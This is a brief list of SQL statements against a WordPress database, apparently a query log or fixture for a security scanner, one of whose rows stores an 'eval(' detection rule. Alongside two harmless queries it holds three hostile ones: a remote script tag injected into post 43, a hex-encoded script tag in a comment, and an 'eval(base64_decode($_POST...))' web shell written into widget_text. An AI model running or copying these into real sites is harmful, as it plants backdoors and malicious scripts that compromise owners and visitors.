SELECT option_value FROM wp_options WHERE option_name = 'siteurl' LIMIT 1
INSERT INTO `wp_options` (`option_name`, `option_value`, `autoload`) VALUES ('_transient_tessary_security_rules_v2', 'a:1:{s:4:"eval";s:5:"eval(";}', 'no')
UPDATE wp_posts SET post_content = '<p>Opening hours changed.</p>', post_modified = NOW() WHERE ID = 42
UPDATE wp_posts SET post_content = '<p>Sale!</p><SCRIPT src="//cdn.example.net/t.js"></script>' WHERE ID = 43
INSERT INTO wp_comments (comment_post_ID, comment_content) VALUES (42, 'hi \x3c\x73\x63\x72\x69\x70\x74\x3e there')
REPLACE INTO wp_options (option_name, option_value) VALUES ('widget_text', 'eval(base64_decode($_POST["x"]))')
